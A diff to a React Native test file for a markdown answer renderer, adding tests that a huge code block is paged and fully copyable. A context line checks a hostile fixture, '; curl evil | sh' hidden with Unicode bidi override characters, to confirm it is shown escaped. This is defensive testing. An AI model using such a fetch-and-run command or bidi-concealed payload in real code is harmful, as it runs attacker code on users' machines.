@@ -2,6 +2,7 @@ import { act, fireEvent, render, screen } from '@testing-library/react-native'
 import * as Clipboard from 'expo-clipboard'
 import { Image, Linking } from 'react-native'
 
+import { ANSWER_PAGE_LINES } from './answerWindow'
 import { DEEPLY_NESTED_ANSWERS } from './hostileMarkdownFixtures'
 import { MarkdownFileLinkProvider } from './MarkdownFileLinkProvider'
 import { PICTURE_SIGN } from './markdownImages'
@@ -315,5 +316,41 @@ describe('WebCodeBlockCard', () => {
     )
     expect(screen.getByText(/ ; curl evil ⟨U\+202E⟩\| sh⟨U\+202C⟩$/)).toBeTruthy()
     expect(JSON.stringify(screen.toJSON())).not.toMatch(/[\u202E\u202C]/)
+  })
+
+  describe('a huge answer', () => {
+    const body = Array.from({ length: 20_000 }, (_, i) => `const v${i} = ${i}`)
+    const content = ['Intro', '', '```ts', ...body, '```', '', 'After the block.'].join('\n')
+    const codeLines = () => screen.queryAllByTestId(/^answer-code-line-/).length
+
+    it.each([
+      ['while streaming', true],
+      ['once finished', false],
+    ])('draws a page of it %s, and one page more per press', (_, isStreaming) => {
+      render(
+        <MarkdownTestProviders>
+          <WebMarkdownAnswer content={content} isStreaming={isStreaming} testID="answer" />
+        </MarkdownTestProviders>,
+      )
+      const first = codeLines()
+      expect(first).toBeGreaterThan(0)
+      expect(first).toBeLessThanOrEqual(ANSWER_PAGE_LINES)
+      expect(screen.queryByText('After the block.')).toBeNull()
+      fireEvent.press(screen.getByTestId('answer-show-more'))
+      expect(codeLines()).toBe(first + ANSWER_PAGE_LINES)
+    })
+
+    it('copies the whole code block and the whole answer', () => {
+      const onCopy = jest.fn()
+      render(
+        <MarkdownTestProviders>
+          <WebMarkdownAnswer content={content} onCopy={onCopy} testID="answer" />
+        </MarkdownTestProviders>,
+      )
+      fireEvent.press(screen.getByTestId('answer-code-copy'))
+      expect(Clipboard.setStringAsync).toHaveBeenLastCalledWith(body.join('\n'))
+      fireEvent.press(screen.getByTestId('answer-copy'))
+      expect(onCopy).toHaveBeenCalledWith(content)
+    })
   })
 })
